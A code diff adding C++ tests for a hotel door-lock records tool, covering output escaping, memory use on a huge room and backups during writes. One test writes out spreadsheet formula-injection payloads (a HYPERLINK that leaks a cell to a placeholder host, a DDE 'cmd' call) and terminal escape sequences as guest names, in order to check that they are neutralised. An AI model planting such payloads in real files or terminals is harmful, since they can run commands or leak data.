@@ -10,9 +10,16 @@
 #include "support/ClientDb.h"
 #include "support/PgCluster.h"
 
+#include <atomic>
+#include <fcntl.h>
 #include <map>
+#include <mutex>
+#include <set>
+#include <spawn.h>
 #include <sstream>
+#include <sys/resource.h>
 #include <sys/stat.h>
+#include <sys/wait.h>
 #include <tuple>
 #include <unistd.h>
 
@@ -302,6 +309,228 @@ TEST(RecordsToolTest, ThePasswordComesFromPgpassInTheDataFolder) {
     EXPECT_EQ(shown.exitCode, 0) << shown.err;
     EXPECT_NE(shown.out.find("," + card + ",new,Guest P2,"), std::string::npos) << shown.out;
     EXPECT_EQ(desk.program->Stop(SIGTERM), 0);
+}
+
+// A data folder of its own with the build's empty Client.mdb, for the tool
+// alone (no program runs there).
+struct RecordsFolder {
+    RecordsFolder() {
+        std::filesystem::copy_file(std::string(DOORLOCK_PROGRAM_DIR) + "/Client.mdb",
+                                   temp.file("Client.mdb"));
+    }
+    std::string dir() const { return temp.dir(); }
+    std::string database() const { return temp.file("Client.mdb"); }
+    TempDir temp;
+};
+
+// Guest names are whatever a client sent. In CSV a name that a spreadsheet
+// would run as a formula is written with a "'" before it, and quoted where
+// CSV needs it; a whole number stays a number. In the table, control
+// characters (a terminal's escape sequences) are shown, never sent.
+TEST(RecordsToolTest, WhatAClientWroteReachesNeitherASpreadsheetNorATerminalAsCommands) {
+    RecordsFolder folder;
+    struct Row {
+        std::string card, guest, csv;
+    };
+    const Row rows[] = {
+        {"1", "=HYPERLINK(\"http://x/?\"&A1,\"click\")",
+         "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"click\"\")\""},
+        {"2", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+        {"3", "-2+3", "'-2+3"},
+        {"4", "@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"5", "\tTAB", "'\tTAB"},
+        {"6", "\rCR", "\"'\rCR\""},
+        {"7", "\x1b]0;owned\x07\x1b[2J", "\x1b]0;owned\x07\x1b[2J"},
+        {"-17", "Zhang, San", "\"Zhang, San\""},
+    };
+    SqliteFile db(folder.database());
+    int second = 10;
+    for (const Row& row : rows) {
+        std::string guest;
+        for (const char c : row.guest) {
+            guest += c == '\'' ? std::string("''") : std::string(1, c);
+        }
+        db.Exec("insert into T_IssueCardRecord(CardNo, RoomNo, IsCopy, GuestName, OpratingTime) "
+                "values('" +
+                row.card + "', '000208', 0, '" + guest +
+                "', '2026-12-15 14:00:" + std::to_string(second++) + ".000')");
+    }
+
+    const CommandResult csv = Records({"--folder", folder.dir(), "--csv", "room", "000208"});
+    ASSERT_EQ(csv.exitCode, 0) << csv.err;
+    std::string expected = kCsvHeader + "\r\n";
+    for (int i = static_cast<int>(std::size(rows)) - 1; i >= 0; --i) {
+        expected += "2026-12-15 14:00:" + std::to_string(10 + i) + ",000208,," + rows[i].card +
+                    ",new," + rows[i].csv + ",,\r\n";
+    }
+    EXPECT_EQ(csv.out, expected);
+
+    const CommandResult table = Records({"--folder", folder.dir(), "room", "000208"});
+    ASSERT_EQ(table.exitCode, 0) << table.err;
+    for (const char c : table.out) {
+        EXPECT_TRUE(static_cast<unsigned char>(c) >= 0x20 || c == '\n')
+            << "a control character " << static_cast<int>(c) << " reached the terminal";
+    }
+    for (const std::string shown :
+         {"\\x1B]0;owned\\x07\\x1B[2J", "\\x09TAB", "\\rCR", "=HYPERLINK(\"http://x/?\"&A1"}) {
+        EXPECT_NE(table.out.find(shown), std::string::npos) << shown << "\n" << table.out;
+    }
+    EXPECT_EQ(SplitLines(table.out).size(), std::size(rows) + 1) << "one line a record";
+}
+
+// The peak memory of a command run to its end with its output thrown away,
+// in KiB (the kernel's count of its largest resident set).
+long PeakMemoryKiB(const std::vector<std::string>& command) {
+    std::vector<char*> argv;
+    for (const std::string& argument : command) {
+        argv.push_back(const_cast<char*>(argument.c_str()));
+    }
+    argv.push_back(nullptr);
+    posix_spawn_file_actions_t actions;
+    posix_spawn_file_actions_init(&actions);
+    posix_spawn_file_actions_addopen(&actions, 1, "/dev/null", O_WRONLY, 0);
+    pid_t pid = -1;
+    const int spawned = posix_spawn(&pid, argv[0], &actions, nullptr, argv.data(), environ);
+    posix_spawn_file_actions_destroy(&actions);
+    if (spawned != 0) {
+        ADD_FAILURE() << "cannot start " << command.front();
+        return -1;
+    }
+    int status = 0;
+    rusage usage{};
+    if (wait4(pid, &status, 0, &usage) != pid || !WIFEXITED(status) || WEXITSTATUS(status) != 0) {
+        ADD_FAILURE() << command.back() << " did not end well: status " << status;
+        return -1;
+    }
+    return usage.ru_maxrss;
+}
+
+// Rows are written as the store delivers them: a room with a quarter of a
+// million records (as every row held at once it would take hundreds of MiB)
+// is shown from either store in a few MiB beside the program itself.
+TEST(RecordsToolTest, AHugeRoomIsShownInBoundedMemoryFromEitherStore) {
+    constexpr int kRows = 250000;
+    constexpr long kBoundKiB = 64 * 1024;
+    RecordsFolder folder;
+    SqliteFile(folder.database())
+        .Exec("with recursive n(i) as (select 1 union all select i + 1 from n where i < " +
+              std::to_string(kRows) +
+              ") insert into T_IssueCardRecord(RegisterId, CardNo, RoomNo, CardType, "
+              "LastCheckInTime, CheckInTime, CheckOutTime, IsCopy, GuestName, OpratingTime, "
+              "Desk) select 'R' || i, 850000000 + i, '000208', 1, '2026-12-15 13:35:00.000', "
+              "'2026-12-15 14:00:00.000', '2026-12-17 12:00:00.000', i % 2, "
+              "'Guest ' || substr(hex(randomblob(60)), 1, 100), "
+              "datetime('2026-01-01', '+' || i || ' seconds') || '.000', 'frontdesk1:8886' "
+              "from n");
+    const std::string connection = SharedPgCluster().NewDatabase();
+    PgDatabase(connection)
+        .Exec("insert into T_IssueCardRecord(RegisterId, CardNo, RoomNo, CardType, "
+              "LastCheckInTime, CheckInTime, CheckOutTime, IsCopy, GuestName, OpratingTime, "
+              "Desk) select 'R' || i, (850000000 + i)::text, '000208', 1, "
+              "timestamp '2026-12-15 13:35', timestamp '2026-12-15 14:00', "
+              "timestamp '2026-12-17 12:00', i % 2 = 1, "
+              "'Guest ' || repeat(md5(i::text), 3) || 'abcd', "
+              "timestamp '2026-01-01' + i * interval '1 second', 'frontdesk1:8886' "
+              "from generate_series(1, " +
+              std::to_string(kRows) + ") as i");
+    const std::vector<std::vector<std::string>> commands = {
+        {kRecords, "--folder", folder.dir(), "--csv", "room", "000208"},
+        {kRecords, "--folder", folder.dir(), "room", "000208"},
+        {kRecords, "--connection", connection, "--csv", "room", "000208"},
+    };
+    for (const auto& command : commands) {
+        SCOPED_TRACE(command[1] + " " + command[3]);
+        const long peak = PeakMemoryKiB(command);
+        EXPECT_GT(peak, 0);
+        EXPECT_LT(peak, kBoundKiB) << "peak memory " << peak << " KiB for " << kRows << " rows";
+    }
+    // Every row was there to be shown.
+    const CommandResult counted = RunCommand(
+        {"/bin/sh", "-c",
+         "'" + kRecords + "' --folder '" + folder.dir() + "' --csv room 000208 | wc -l; '" +
+             kRecords + "' --connection '" + connection + "' room 000208 | wc -l"},
+        std::chrono::seconds(120));
+    EXPECT_EQ(counted.out, std::to_string(kRows + 1) + "\n" + std::to_string(kRows + 1) + "\n")
+        << counted.err;
+}
+
+// backup FILE while the server writes cards: each copy is a new file of
+// mode 0600, passes its check, holds every card answered before it began,
+// and is one state of the records (no record without its room). An existing
+// file is never written over; a PostgreSQL store is pg_dump's.
+TEST(RecordsToolTest, BacksUpClientMdbWhileTheServerWritesCards) {
+    Desk desk("Desk=desk-backup\r\n", "backup");
+    ASSERT_TRUE(desk.Listening()) << desk.program->StandardError();
+    std::atomic<bool> stop{false};
+    std::mutex issuedMutex;
+    std::vector<std::string> issued; // the registrations answered 200
+    std::thread writer([&] {
+        for (int i = 0; !stop; ++i) {
+            const std::string registerId = "B" + std::to_string(i);
+            if (!desk.Issue(registerId, std::to_string(1000 + i), false).empty()) {
+                const std::lock_guard lock(issuedMutex);
+                issued.push_back(registerId);
+            }
+        }
+    });
+    const auto issuedSoFar = [&] {
+        const std::lock_guard lock(issuedMutex);
+        return issued;
+    };
+    ASSERT_TRUE(WaitUntil([&] { return issuedSoFar().size() >= 5; }, 60s))
+        << desk.program->StandardError();
+
+    TempDir backups;
+    for (int k = 0; k < 3; ++k) {
+        SCOPED_TRACE(k);
+        const std::vector<std::string> before = issuedSoFar();
+        const std::string copy = backups.file("Client-" + std::to_string(k) + ".mdb");
+        const CommandResult made = Records({"--folder", desk.folder.dir(), "backup", copy});
+        ASSERT_EQ(made.exitCode, 0) << made.err;
+        EXPECT_NE(made.out.find("copied to " + copy), std::string::npos) << made.out;
+        EXPECT_NE(made.out.find("copy checked"), std::string::npos) << made.out;
+        struct stat info {};
+        ASSERT_EQ(lstat(copy.c_str(), &info), 0);
+        EXPECT_TRUE(S_ISREG(info.st_mode));
+        EXPECT_EQ(info.st_mode & 07777, 0600u);
+        SqliteFile copied(copy);
+        EXPECT_EQ(copied.Value("pragma integrity_check"), "ok");
+        EXPECT_EQ(copied.Value("select count(*) from T_IssueCardRecord where RoomNo not in "
+                               "(select RoomNo from T_Room)"),
+                  "0");
+        std::set<std::string> held;
+        for (const auto& row : copied.Rows("select RegisterId from T_IssueCardRecord")) {
+            held.insert(row[0]);
+        }
+        for (const std::string& registerId : before) {
+            EXPECT_EQ(held.count(registerId), 1u) << registerId << " is missing from the copy";
+        }
+        std::this_thread::sleep_for(100ms);
+    }
+    stop = true;
+    writer.join();
+    EXPECT_GE(issuedSoFar().size(), 5u);
+
+    const std::string first = backups.file("Client-0.mdb");
+    const std::string kept = ReadFileBytes(first);
+    const CommandResult again = Records({"--folder", desk.folder.dir(), "backup", first});
+    EXPECT_EQ(again.exitCode, 2);
+    EXPECT_NE(again.err.find("the file exists already"), std::string::npos) << again.err;
+    EXPECT_EQ(ReadFileBytes(first), kept);
+    EXPECT_EQ(desk.program->Stop(SIGTERM), 0);
+
+    const std::string dump = backups.file("pg.mdb");
+    const CommandResult postgres = Records(
+        {"--connection", SharedPgCluster().ConnectionOf("doorlock_records"), "backup", dump});
+    EXPECT_EQ(postgres.exitCode, 2);
+    EXPECT_NE(postgres.err.find("pg_dump"), std::string::npos) << postgres.err;
+    EXPECT_FALSE(std::filesystem::exists(dump));
+    for (const std::vector<std::string>& wrong :
+         {std::vector<std::string>{"backup"}, {"--csv", "backup", dump}, {"backup", dump, dump}}) {
+        const CommandResult usage = Records(wrong);
+        EXPECT_EQ(usage.exitCode, 64) << usage.err;
+        EXPECT_NE(usage.err.find("backup:"), std::string::npos) << usage.err;
+    }
 }
 
 } // namespace
